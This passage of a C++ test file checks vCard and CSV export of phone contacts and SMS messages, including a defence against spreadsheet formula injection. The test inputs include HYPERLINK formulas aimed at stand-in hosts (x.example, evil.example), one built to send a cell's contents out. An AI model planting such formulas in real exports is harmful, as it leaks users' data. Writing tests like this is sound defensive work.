  // One card a contact, each with its numbers one TEL each, in their order.
  std::vector<std::vector<std::string>> tels;
  std::vector<std::string> notes;
  for (const std::string& line : Unfolded(vcf)) {
    // The comma operator starts a new list of TELs and an empty note for each card.
    if (line == "BEGIN:VCARD") tels.emplace_back(), notes.emplace_back();
    if (line.rfind("TEL;", 0) == 0) tels.back().push_back(line);
    if (line.rfind("NOTE:", 0) == 0) notes.back() = line;
    if (line.rfind("VERSION:", 0) == 0) {
      EXPECT_EQ(line, "VERSION:3.0");
    }
  }
  ASSERT_EQ(tels.size(), backup.contacts.size());
  for (std::size_t c = 0; c < tels.size(); ++c) {
    ASSERT_EQ(tels[c].size(), backup.contacts[c].numbers.size()) << c;
    for (std::size_t n = 0; n < tels[c].size(); ++n) {
      const ContactNumber& number = backup.contacts[c].numbers[n];
      EXPECT_EQ(tels[c][n], "TEL;TYPE=" + VCardTelType(number) + ":" + number.number);
    }
  }
  EXPECT_EQ(tels[0], (std::vector<std::string>{"TEL;TYPE=CELL:+420777000111", "TEL;TYPE=WORK,VOICE:+420222333444",
                                               "TEL;TYPE=HOME,VOICE:+420222999888"}));
  // Commas and semicolons are escaped with a backslash, a line break becomes \n and a backslash is
  // doubled; double quotes stay as they are.
  EXPECT_EQ(notes[0], "NOTE:Met at the conference\\, likes \"tea\"\\, coffee\\, too");
  EXPECT_EQ(notes[3], "NOTE:First line\\nsecond line\\; semi\\, comma \\\\ backslash");
  EXPECT_NE(vcf.find("FN:Мария Иванова\r\nN:Иванова;Мария;;;\r\n"), std::string::npos) << vcf;
  // The selection alone, with no blank lines around it.
  const std::string one = ContactsAsVCard(backup.contacts, {1});
  ExpectWellFormedLines(one);
  EXPECT_EQ(CountBlocks(one, "VCARD"), 1u);
  EXPECT_EQ(one.rfind("BEGIN:VCARD\r\nVERSION:3.0\r\n", 0), 0u);
  EXPECT_EQ(one.substr(one.size() - 11), "END:VCARD\r\n");

  // A value longer than a line folds between characters, never inside one.
  const std::string folded = FoldContentLine("NOTE:" + std::string(69, 'a') + "ž" + std::string(100, 'b'));
  ExpectWellFormedLines(folded);
  EXPECT_EQ(folded.substr(0, 76), "NOTE:" + std::string(69, 'a') + "\r\n") << "ž would make 76 octets";
  EXPECT_EQ(Unfolded(folded), (std::vector<std::string>{"NOTE:" + std::string(69, 'a') + "ž" + std::string(100, 'b')}));
}

// A cell starting with =, +, -, @, a tab or a CR gets an apostrophe; one with a quote or CR is
// also quoted; "a=b" and "5555" stay; a NUL becomes the mark E2 90 80, so no raw NUL reaches the
// file.
TEST_F(PhoneData, CsvCellsNeverBecomeFormulasNorCarryRawNulBytes) {
  const struct {
    std::string cell;
    const char* written;  // the cell as the record has it
  } cases[] = {
      {"=HYPERLINK(\"http://x.example/?\"&A1,\"Click\")",
       "\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1,\"\"Click\"\")\""},
      {"+420777000111", "'+420777000111"},
      {"-2+3", "'-2+3"},
      {"@SUM(A1)", "'@SUM(A1)"},
      {"\t=1", "'\t=1"},
      {"\r=1", "\"'\r=1\""},
      {"a=b", "a=b"},
      {"5555", "5555"},
      {std::string("a\0b", 3),
       "a\xE2\x90\x80"
       "b"},
      {std::string("=\0", 2), "'=\xE2\x90\x80"},
  };
  for (const auto& c : cases) {
    std::string out;
    AppendCsvRecord(out, {c.cell});
    EXPECT_EQ(out, std::string(c.written) + "\r\n") << c.cell;
    EXPECT_EQ(out.find('\0'), std::string::npos);
  }

  // A received message with a formula and a NUL: a mark in the table, a
  // quote and the mark in the CSV.
  std::vector<Message> messages =
      ReadSmsBackup(SmsSection(0, "20260301T070000Z", Hex(u"=HYPERLINK(\"http://evil.example\")")) +
                    SmsSection(1, "20260301T070000Z", Hex(std::u16string(u"a\0b", 3)), "-1"));
  ASSERT_EQ(messages.size(), 2u);
  const Table table = MessagesTable(messages);
  EXPECT_EQ(table.CellText(1, 4),
            "a\xE2\x90\x80"
            "b");
  const std::string csv = TableAsCsv(table, table.AllRows());
  EXPECT_EQ(csv.find('\0'), std::string::npos);
  const auto records = ReadCsv(csv);
  EXPECT_EQ(records[1][4], "'=HYPERLINK(\"http://evil.example\")");
  EXPECT_EQ(records[1][3], "'+420123456789");
  EXPECT_EQ(records[2][3], "'-1");

  // Contacts: each kind of number in its own column.
  const PhoneBackup backup = ReadBackup(Fixture("phone-unicode.backup"));
  // Rows 1 to 4 of the file are contacts 0, 2, 3 and 5; each kind of number has its own column,
  // and at looks a column up by its header.
  const auto contacts = ReadCsv(ContactsAsCsv(backup.contacts, {0, 2, 3, 5}));
  ASSERT_EQ(contacts.size(), 5u);
  const std::vector<std::string> header = {"Name",   "First name", "Last name", "Nickname", "Company",
                                           "Mobile", "Home",       "Work",      "Fax",      "Pager",
                                           "Other",  "E-mail",     "Note",      "Memory",   "Location"};
  EXPECT_EQ(contacts[0], header);
  const auto at = [&](std::size_t row, const char* column) {
    return contacts[row][std::find(header.begin(), header.end(), column) - header.begin()];
  };
  EXPECT_EQ(at(1, "Name"), "Jan Novák");
  EXPECT_EQ(at(1, "Mobile"), "'+420777000111");
  EXPECT_EQ(at(1, "Work"), "'+420222333444");
  EXPECT_EQ(at(1, "Home"), "'+420222999888");
  EXPECT_EQ(at(1, "E-mail"), "jan.novak@example.cz");
  EXPECT_EQ(at(2, "Work"), "'+390612345678");
  EXPECT_EQ(at(2, "Fax"), "'+390612345679");
  EXPECT_EQ(at(3, "Home"), "'+4930123456");
  // "NumberGeneral" without a place goes to the Other column.
  EXPECT_EQ(at(3, "Other"), "'+4930999999") << "a general number without a place";
  EXPECT_EQ(at(4, "Memory"), "SIM");
  EXPECT_EQ(at(4, "Name"), "Mama");
}

}  // namespace
}  // namespace quorvel::phonedata
